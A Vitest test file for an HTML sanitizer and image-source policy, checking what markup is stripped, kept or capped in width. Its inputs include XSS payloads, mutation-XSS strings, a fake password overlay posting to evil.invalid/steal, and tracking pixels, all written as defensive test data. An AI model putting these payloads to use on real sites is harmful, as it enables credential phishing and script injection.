// @vitest-environment jsdom
// @vitest-environment-options {"url": "http://app.test/"}
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'
import { policyPicture } from './policyPicture'

const server = (src: string) => policyPicture(src, '/api/')

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>通知</p><script>alert(1)</script>', '<p>通知</p>'],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    [
      'a full-screen overlay with a form asking for the password',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="http://evil.invalid/steal">' +
        '<p>请重新登录</p><input type="password" name="p"><button>确定</button><select><option>a</option></select>' +
        '<textarea>t</textarea></form></div>',
      '<div style="background: rgb(255, 255, 255);"><p>请重新登录</p>确定at</div>',
    ],
    [
      'an outside link',
      '<p><a href="https://evil.invalid/" target="_top">点此领取</a></p>',
      '<p>点此领取</p>',
    ],
    ['a javascript: link', '<a href=" JaVaScRiPt:alert(1)">x</a>', 'x'],
    ['a style sheet', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    ['an svg with onload', '<svg onload="alert(1)"><circle r="5"/></svg><b>x</b>', '<b>x</b>'],
    ['math', '<p>a</p><math><mi>x</mi></math>', '<p>a</p>'],
    [
      'a frame, an object and an embed',
      '<iframe src="/"></iframe><object data="x"></object><embed src="x">',
      '',
    ],
    [
      'a picture pulled in by the style sheet',
      '<p style="background-image:url(https://track.invalid/p.gif);color:red">x</p>',
      '<p style="color: red;">x</p>',
    ],
    [
      'pulls over the column and widths it cannot cap',
      '<table width="99999" style="margin-top:-300px;text-align:center"><tbody><tr>' +
        '<td style="width:50%;float:left" width="60%">a</td></tr></tbody></table><img src="a.png" width="800">',
      '<table style="text-align: center;"><tbody><tr><td style="width: 50%; float: left;" width="60%">a</td></tr></tbody></table><img src="a.png" width="800">',
    ],
    [
      'widths in other units, minimum widths in pixels and negative spacing',
      '<div style="width:60em;min-width:900px;padding-left:-20px;margin-left:-1px;text-indent:2em">a</div>',
      '<div style="text-indent: 2em;">a</div>',
    ],
    [
      'the head elements, before the parser meets them',
      '<base href="https://evil.invalid/"><meta http-equiv="refresh" content="0;url=https://evil.invalid/">' +
        '<link rel="stylesheet" href="https://evil.invalid/x.css"><p>正文</p><me<meta>ta name="x"></li<link>nk>',
      '<p>正文</p>',
    ],
    ["ids and classes that could take the app's styles", '<p id="app" class="van-overlay">x</p>', '<p>x</p>'],
  ])('takes out %s', (_n, html, out) => {
    expect(sanitizeHtml(html)).toBe(out)
  })

  it.each([
    [
      'math/style namespace confusion',
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=alert(1)&gt;">',
    ],
    ['noscript parsing', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a form in a table', '<table><form><input name="p"></form></table>'],
  ])('leaves no live markup after a mutation string (%s), once parsed again', (_n, html) => {
    const out = sanitizeHtml(html)
    const doc = new DOMParser().parseFromString(out, 'text/html')
    expect(doc.querySelectorAll('[onerror], script, form, input, style, svg, math').length).toBe(0)
    expect(sanitizeHtml(out)).toBe(out)
  })

  it.each([
    [
      'sections and their kin with their alignment and colour',
      '<section style="text-align: center; color: rgb(204, 0, 0);"><header>头</header><article>文</article>' +
        '<footer>尾</footer></section><center>居中</center><figure><img src="a.png"><figcaption>图一</figcaption></figure>',
    ],
    [
      'type, spacing and borders on any element',
      '<p style="background-color: rgb(255, 255, 0); font-size: 18px; font-weight: bold; font-style: italic; ' +
        'text-decoration: underline; line-height: 2; text-indent: 2em; padding: 4px 8px; margin: 0px auto; ' +
        'border-bottom: 1px dashed rgb(153, 153, 153);">段</p>',
    ],
    [
      'the table attributes',
      '<table border="1" cellpadding="4" cellspacing="0" align="center" width="80%"><tbody><tr>' +
        '<td colspan="2" rowspan="1" align="right" valign="top" width="50%">格</td></tr></tbody></table>',
    ],
  ])('keeps %s', (_n, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([
    [
      'a pixel width',
      '<div style="width:600px">a</div>',
      '<div style="width: 600px; max-width: 100%;">a</div>',
    ],
    [
      'a pixel width that names its own maximum',
      '<p style="width:480px;max-width:2000px">a</p>',
      '<p style="width: 480px; max-width: 100%;">a</p>',
    ],
    [
      'a table and a cell sized in pixels',
      '<table width="2000" border="1" style="width:1200px"><tbody><tr><td width="300">a</td></tr></tbody></table>',
      '<table width="2000" border="1" style="width: 1200px; max-width: 100%;"><tbody><tr><td width="300" style="max-width: 100%;">a</td></tr></tbody></table>',
    ],
  ])('caps %s by the column', (_n, html, out) => {
    expect(sanitizeHtml(html)).toBe(out)
  })

  it('keeps formatting, headings, lists, tables, line breaks and pictures as written', () => {
    const html =
      '<h3 style="text-align: center;">停水通知</h3><p>因管网维修，<strong>6月12日</strong>停水。<br><em>请</em>储水。</p>' +
      '<ol><li>一</li></ol><table><tbody><tr><td colspan="2">表</td></tr></tbody></table><img src="a.png" alt="图">'
    expect(sanitizeHtml(html)).toBe(html)
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml(42)).toBe('')
  })
})

describe('pictures', () => {
  it('a notice writes the base before every picture, nested or not, whatever the src holds', () => {
    const html =
      '<img src="/uploads/a.jpg"><table><tbody><tr><td><p><img src="uploads/b.png" alt="b"></p></td></tr></tbody></table>' +
      '<img src="https://cdn.example.com/c.jpg">'
    const out = new DOMParser().parseFromString(
      sanitizeHtml(html, { picture: (s) => '/api/' + s }),
      'text/html',
    )
    expect([...out.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      '/api//uploads/a.jpg',
      '/api/uploads/b.png',
      '/api/https://cdn.example.com/c.jpg',
    ])
    // The rewrite is asked for each call, not kept for the next.
    expect(sanitizeHtml('<img src="a.png">')).toBe('<img src="a.png">')
  })

  it.each([
    [
      'a picture of the server',
      '<img src="/api/files/v104.png">',
      '<img src="http://app.test/api/files/v104.png">',
    ],
    [
      'a relative one, read below the server',
      '<img src="files/a.png">',
      '<img src="http://app.test/api/files/a.png">',
    ],
    ['an outside tracking picture', '<p>新版<img src="https://track.invalid/p.gif?u=1"></p>', '<p>新版</p>'],
    ['a protocol-relative outside one', '<img src="//track.invalid/p.gif">', ''],
    ['a data picture', '<img src="data:image/png;base64,AA==">', ''],
  ])('release notes keep only pictures the policy lists: %s', (_n, html, out) => {
    expect(sanitizeHtml(html, { picture: server })).toBe(out)
  })
})
